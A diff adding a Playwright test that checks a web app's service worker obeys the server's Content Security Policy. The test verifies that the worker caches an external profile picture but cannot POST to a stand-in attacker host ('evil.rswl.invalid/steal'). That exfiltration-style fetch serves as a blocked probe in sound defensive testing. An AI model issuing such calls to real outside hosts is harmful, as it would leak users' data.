@@ -1,5 +1,5 @@
 import { type ChildProcess, spawn } from 'node:child_process';
-import { mkdtempSync, rmSync } from 'node:fs';
+import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
 import { createServer, type Server } from 'node:http';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
@@ -88,6 +88,64 @@ test.describe('a production build behind the shipped nginx configuration', () =>
     } finally {
       await context.close();
       rmSync(profile, { recursive: true, force: true });
+    }
+  });
+
+  test("the service worker, under the server's policy, brings the app's pictures and another site's", async ({
+    browser,
+    viewport,
+  }) => {
+    const context = await browser.newContext({ viewport });
+    // another site's picture, as the API's answers may name (the worker's own request is routed here)
+    const picture = 'https://gambar.rswl.invalid/foto/profil.png';
+    const png = readFileSync(join(dist, 'assets/logo/logo_sehati.png'));
+    await context.route(picture, (route) => route.fulfill({ contentType: 'image/png', body: png }));
+    let stolen = 0;
+    await context.route('http://evil.rswl.invalid/**', (route) => {
+      stolen++;
+      return route.fulfill({ body: 'ok' });
+    });
+    try {
+      const page = await context.newPage();
+      const refused: string[] = [];
+      page.on('console', (m) => {
+        if (/content security policy|refused/i.test(m.text())) refused.push(m.text());
+      });
+      await page.goto(`${web.url}/`);
+      await expect(page.getByRole('button', { name: 'MASUK', exact: true })).toBeVisible({ timeout: 10_000 });
+      await expect.poll(() => page.evaluate(() => !!navigator.serviceWorker.controller)).toBe(true);
+      // the worker itself runs under the policy: a connection elsewhere is refused before it leaves (the route
+      // would answer it)
+      const [worker] = context.serviceWorkers();
+      const sent = await worker.evaluate(() =>
+        fetch('http://evil.rswl.invalid/steal', { method: 'POST', body: 'x' }).then(
+          () => 'sent',
+          () => 'blocked',
+        ),
+      );
+      expect([sent, stolen]).toEqual(['blocked', 0]);
+      const width = await page.evaluate(async (src) => {
+        const img = new Image();
+        img.src = src;
+        await img.decode().catch(() => undefined);
+        return img.naturalWidth;
+      }, picture);
+      expect(width).toBeGreaterThan(0);
+      // the worker fetched it (a connection of its own) and keeps it
+      await expect
+        .poll(() => page.evaluate(async (src) => !!(await (await caches.open('rswl-pictures')).match(src)), picture))
+        .toBe(true);
+      // the sign-in screen's own pictures, from this origin
+      const own = await page.evaluate(() =>
+        [...document.images]
+          .filter((i) => i.src.startsWith(location.origin))
+          .map((i) => ({ src: i.src, shown: i.complete && i.naturalWidth > 0 })),
+      );
+      expect(own.length).toBeGreaterThan(0);
+      expect(own.filter((i) => !i.shown)).toEqual([]);
+      expect(refused).toEqual([]);
+    } finally {
+      await context.close();
     }
   });
 
